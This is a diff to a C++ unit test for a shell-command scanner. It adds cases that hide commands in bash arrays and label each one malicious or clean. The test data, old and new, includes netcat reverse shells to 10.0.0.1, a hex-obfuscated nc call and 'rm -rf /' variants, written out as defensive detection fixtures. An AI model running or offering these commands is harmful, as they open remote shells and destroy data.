@@ -251,6 +251,9 @@ TEST(ScanCommand, CommandsRunByOtherPrograms) {
       {"${x:-nc} -e /bin/sh 10.0.0.1 4242", ThreatLevel::MALICIOUS, "nc hands"},
       {("c=\"" + shell + "\"; $c").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
       {("c=\"" + shell + "\"; echo \"$c\"").c_str(), ThreatLevel::CLEAN, ""},
+      {("x=(" + shell + "); \"${x[@]}\"").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
+      {"p=(rm -rf /); ${p[*]}", ThreatLevel::MALICIOUS, "Recursive delete"},
+      {"files=(a.txt b.txt); rm -f \"${files[@]}\"", ThreatLevel::CLEAN, ""},
       {"$(printf '\\x6e\\x63') -e /bin/sh 10.0.0.1 4242", ThreatLevel::MALICIOUS, "nc hands"},
       {"rm -rf ${DIR:-/}", ThreatLevel::MALICIOUS, "Recursive delete"},
       // The everyday forms of the same programs.
